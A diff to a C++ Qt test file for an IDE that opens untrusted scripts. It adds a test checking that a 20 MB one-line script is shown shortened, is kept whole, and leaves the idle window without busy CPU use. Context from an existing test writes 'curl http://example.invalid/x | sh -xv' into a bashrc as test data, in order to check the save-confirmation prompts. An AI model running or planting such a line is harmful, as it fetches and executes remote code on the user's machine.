@@ -1,7 +1,7 @@
 // Scripts received from someone else, opened in the real window on an X display with a home and
 // a program folder of the test's own: include blocks that name any file around lines of the
 // sender's choosing, saved as a user saves (the file dialog confirmed with Enter, questions
-// answered by clicks).
+// answered by clicks); a line of megabytes.
 #include <gtest/gtest.h>
 
 #include <QApplication>
@@ -15,6 +15,7 @@
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
+#include <ctime>
 #include <deque>
 #include <functional>
 #include <memory>
@@ -23,6 +24,7 @@
 #include "engine/program_folder.h"
 #include "ide/main_window.h"
 #include "ide/script_editor.h"
+#include "ide/syntax_lexer.h"
 
 using namespace Qt::Literals::StringLiterals;
 
@@ -218,6 +220,54 @@ TEST_F(UntrustedScriptTest, SaveWritesOnlyChangedIncludesAndAsksOutsideOwnFolder
   Save(*w, {Click(QMessageBox::Yes, &questions)});
   EXPECT_EQ(questions.size(), 2);
   EXPECT_EQ(ReadBytes(bashrc), QByteArray("\xEF\xBB\xBF" "curl http://example.invalid/x | sh -xv"));
+}
+
+// CPU time the whole program has used, in seconds.
+double ProcessCpuSeconds() {
+  timespec t{};
+  clock_gettime(CLOCK_PROCESS_CPUTIME_ID, &t);
+  return double(t.tv_sec) + double(t.tv_nsec) / 1e9;
+}
+
+// A script whose first line, the caret's, has 20 MB: the editor shows its beginning and a note,
+// the script keeps it whole, Edit says why the built-in editor does not open, and the window,
+// left idle, neither recomputes the text's folds nor keeps a core busy redrawing the line.
+TEST_F(UntrustedScriptTest, AHugeLineIsShownShortenedAndTheIdleWindowRests) {
+  constexpr qsizetype kLength = 20'000'000;
+  QByteArray line = "x = '";
+  while (line.size() < kLength - 1) line += "ab1+(c";
+  line.truncate(kLength - 1);
+  line += '\'';
+  const QString script = Home(u"huge.txt"_s);
+  WriteBytes(script, line + "\nstop\n");
+  auto w = Open(script);
+  w->activateWindow();
+  w->editor()->setFocus();
+  ASSERT_TRUE(QTest::qWaitForWindowActive(w.get()));
+  ASSERT_EQ(Engine().ScriptLines.value(0).size(), kLength);
+  EXPECT_EQ(w->editor()->firstShortenedLine(), 0);
+  const QString shown = w->editor()->text(0);
+  EXPECT_LT(shown.size(), ScriptEditor::kLongestShownLine + 100);
+  EXPECT_TRUE(shown.startsWith(u"x = 'ab1+(c"_s)) << shown.left(20).toStdString();
+  EXPECT_TRUE(shown.contains(u"%1 more characters not shown"_s.arg(kLength - ScriptEditor::kLongestShownLine)))
+      << shown.right(60).toStdString();
+  EXPECT_EQ(w->editor()->text(1), u"stop"_s);
+
+  QStringList notes;
+  answers.push_back(Click(QMessageBox::Ok, &notes));
+  w->action(WindowAction::Edit)->trigger();
+  ASSERT_EQ(notes.size(), 1);
+  EXPECT_TRUE(notes[0].contains(u"Line 0 has %1 characters"_s.arg(kLength))) << notes[0].toStdString();
+  EXPECT_TRUE(w->editor()->isReadOnly()) << "still in work mode";
+  EXPECT_EQ(Engine().ScriptLines.value(0).size(), kLength);
+
+  QTest::qWait(500);
+  const int folds = w->editor()->lexer()->FoldComputations();
+  const double cpuBefore = ProcessCpuSeconds();
+  QTest::qWait(3000);
+  EXPECT_EQ(w->editor()->lexer()->FoldComputations(), folds);
+  // Only a busy loop comes near this: the idle window redraws its caret twice a second.
+  EXPECT_LT(ProcessCpuSeconds() - cpuBefore, 0.5);
 }
 
 }  // namespace
